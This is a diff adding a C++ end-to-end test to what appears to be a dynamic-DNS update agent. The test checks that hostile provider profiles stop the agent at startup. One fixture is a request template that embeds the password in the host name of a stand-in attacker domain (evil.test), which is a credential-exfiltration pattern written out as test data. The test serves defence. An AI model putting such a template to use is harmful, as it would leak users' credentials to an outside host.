@@ -4,6 +4,7 @@
 #include "agent_run.h"
 
 #include "endpoints.h"
+#include "profile_folders.h"
 
 #include <cstring>
 
@@ -223,6 +224,47 @@ TEST(request_form, onchange_hears_the_answer_with_the_token_starred)
         ASSERT_EQ(run_scenario(s, dir, results), "");
         EXPECT_TRUE(exited_with(results[0], 0));
         EXPECT_EQ(file_text(hook + ".answer"), c.heard + "\n");
+    }
+}
+
+// A hostile profile stops the real agent at its start, exit code 8, with the line that names
+// the file and its line, before anything goes out.
+TEST(request_form, a_hostile_profile_stops_the_start_with_its_line)
+{
+    E2E_REQUIRE_NAMESPACES();
+    const std::string path = std::string(KELVRA_PACKAGE_PROFILES) + "/bad.ini";
+    struct hostile_case {
+        std::string profile;
+        std::string line;
+    };
+    const hostile_case cases[] = {
+        {"REQUEST: https://<pass>.evil.test/update?ip=<ipaddr>\n",
+         "*** ERROR - line 1 of \"" + path +
+             "\": the REQUEST template cannot be used: it puts a value into the host name."},
+        {"; a line of 10 KB\n" + std::string(10240, 'x') + "\n",
+         "*** ERROR - line 2 of \"" + path + "\" is longer than 255 characters."},
+        {"REQUEST: /update?h=<domain>\nNOADDRESS: <ipaddr>\n",
+         "*** ERROR - line 2 of \"" + path +
+             "\": \"NOADDRESS\" takes a placeholder's place and may hold no \"<\" or \">\"."},
+    };
+    for (const hostile_case &c : cases) {
+        SCOPED_TRACE(c.line);
+        scenario_dir dir;
+        scenario s;
+        s.files = {{"bad.ini", c.profile}};
+        s.namespace_commands = {install_profile_command(dir, "bad.ini")};
+        s.ini = settings_text(0, 0, "PROVIDER: bad\n");
+        run_plan plan;
+        plan.checkip = checkip_sim(NEW_IP);
+        plan.update = update_sim();
+        s.runs.push_back(plan);
+        std::vector<run_result> results;
+        ASSERT_EQ(run_scenario(s, dir, results), "");
+        const run_result &r = results[0];
+        EXPECT_TRUE(exited_with(r, 8));
+        EXPECT_TRUE(log_has_in_order(r, {c.line}));
+        EXPECT_EQ(r.checkip_bytes, "");
+        EXPECT_EQ(r.update_bytes, "");
     }
 }
 
